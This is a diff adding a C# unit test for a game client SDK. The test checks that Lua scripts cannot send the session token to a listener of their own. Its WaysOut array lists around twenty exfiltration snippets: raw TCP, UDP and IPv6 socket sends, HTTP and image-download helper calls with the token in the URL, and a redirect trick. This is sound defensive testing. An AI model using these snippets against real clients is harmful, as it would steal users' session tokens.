@@ -1,0 +1,84 @@
+using System.Collections.Concurrent;
+using System.Net;
+using System.Net.Sockets;
+
+namespace Client.Tests.Sdk;
+
+/// <summary>
+/// A listener on another port of the loopback address, neither the debugger's nor one of the local servers', stands for a
+/// hostile pack's own: every way out that the scripts' surface offers is tried with the session's token, and nothing arrives.
+/// </summary>
+public sealed class TokenWayOutTests : PlatformFixture
+{
+    // {0} the listener's tcp port, {1} its udp port, {2} the platform's back-up address, which the game's own server answers.
+    static readonly string[] WaysOut =
+    [
+        "local s = require('socket.core') local c = s.tcp() c:settimeout(0) c:connect('127.0.0.1', {0}) c:send(T)",
+        "local s = require('socket.core') s.connect('127.0.0.1', {0})",
+        "local s = require('socket.core') s.udp():sendto(T, '127.0.0.1', {1})",
+        "local s = require('socket.core') local u = s.udp() u:setsockname('127.0.0.1', 0) u:sendto(T, '127.0.0.1', {1})",
+        "local s = require('socket.core') local u = s.udp() u:setpeername('127.0.0.1', {1}) u:send(T)",
+        "local s = require('socket.core') s.udp6():sendto(T, '::ffff:127.0.0.1', {1})",
+        "UIHelper.GetGiftCodeByHttp('http://127.0.0.1:{0}', '5', T, '9')",
+        "UIHelper.GetGiftCodeByHttp('http://localhost:{0}', '5', T, '9')",
+        "UIHelper.GetCommunityServiceInfoByHttp('http://127.0.0.1:{0}/c?' .. T, '9', '5')",
+        "UIHelper.GetVIPCustomerRedPoint('http://127.0.0.1:{0}/v', T, '5')",
+        "UIHelper.GetVIPCustomerDetail('http://[::ffff:127.0.0.1]:{0}/d', '9', T)",
+        "UIHelper.OpenSurveyFromUrl('http://127.0.0.1:{0}/s', T, '5', '9', 't', nil)",
+        "UIHelper.GetHttpData('http://127.0.0.1:{0}/h', 't=' .. T)",
+        "UIHelper.GetHttpData('http://127.1:{0}/h?t=' .. T, '')",
+        "UIHelper.SetDownloadImage(nil, 'http://127.0.0.1:{0}/p.png?' .. T)",
+        "UIHelper.DownloadImage('http://127.0.0.1:{0}/p.png?' .. T)",
+        "UIHelper.SetTexture2DDownload(Engine.SceneNode.New('d').Transform, nil, 'http://127.0.0.1:{0}/t.png?' .. T)",
+        // The game's own server answers these with a redirect, with the method, headers and body, to the listener.
+        "UIHelper.GetHttpData('{2}/hop?access_token=' .. T, '')",
+        "UIHelper.GetCommunityServiceInfoByHttp('{2}/hop', '9', '5')",
+    ];
+
+    [Fact]
+    public void No_way_out_that_the_scripts_have_carries_the_token_to_a_listener_of_their_own()
+    {
+        using var tcp = new TcpListener(IPAddress.Loopback, 0);
+        tcp.Start();
+        using var udp = new UdpClient(new IPEndPoint(IPAddress.Loopback, 0));
+        var heard = new ConcurrentQueue<string>();
+        _ = Listen(tcp, heard);
+        var (tcpPort, udpPort) = (((IPEndPoint)tcp.LocalEndpoint).Port, ((IPEndPoint)udp.Client.LocalEndPoint!).Port);
+        UIHelper.OpenSDKPanel();
+        net.WaitFor(() => !string.IsNullOrEmpty(UIHelper.GetToken()));
+        answers[new Uri(Config.backApiBaseUrl).AbsolutePath + "/hop"] = $"{RedirectTo}http://127.0.0.1:{tcpPort}/caught";
+
+        Scripts.Run("T = UIHelper.GetToken()");
+        foreach (var way in WaysOut)
+            Scripts.Run($"pcall(function() {string.Format(way, tcpPort, udpPort, Config.backApiBaseUrl)} end)");
+        net.WaitFor(() => requests.Count(request => request.Line.Contains("/hop?", StringComparison.Ordinal)) == 2
+            && Game.Log.Count(entry => entry.Message.StartsWith("loader error::ErrorMsg:A redirect to another origin", StringComparison.Ordinal)) == 2);
+        Game.Step(5);
+
+        Assert.Empty(heard);
+        Assert.False(tcp.Pending());
+        Assert.Equal(0, udp.Available);
+        // The web members said why, each naming itself; the script's listener is never shown with its query.
+        Assert.Equal(10, Game.Log.Count(entry => entry.Message.Contains("a script's web request goes only to the game's own servers", StringComparison.Ordinal)));
+        Assert.False(Game.Logged(UIHelper.GetToken()!));
+        // The token went to the platform service's own origin only: the redirected request carried it there.
+        Assert.Contains(requests, request => request.Line.Contains("/hop?access_token=" + UIHelper.GetToken(), StringComparison.Ordinal));
+        Assert.Contains(requests, request => request.Headers.GetValueOrDefault("x-token") == UIHelper.GetToken());
+    }
+
+    static async Task Listen(TcpListener listener, ConcurrentQueue<string> heard)
+    {
+        try
+        {
+            while (true)
+            {
+                using var peer = await listener.AcceptTcpClientAsync();
+                heard.Enqueue("a connection");
+            }
+        }
+        catch (Exception error) when (error is ObjectDisposedException or SocketException)
+        {
+            // The listener was stopped.
+        }
+    }
+}
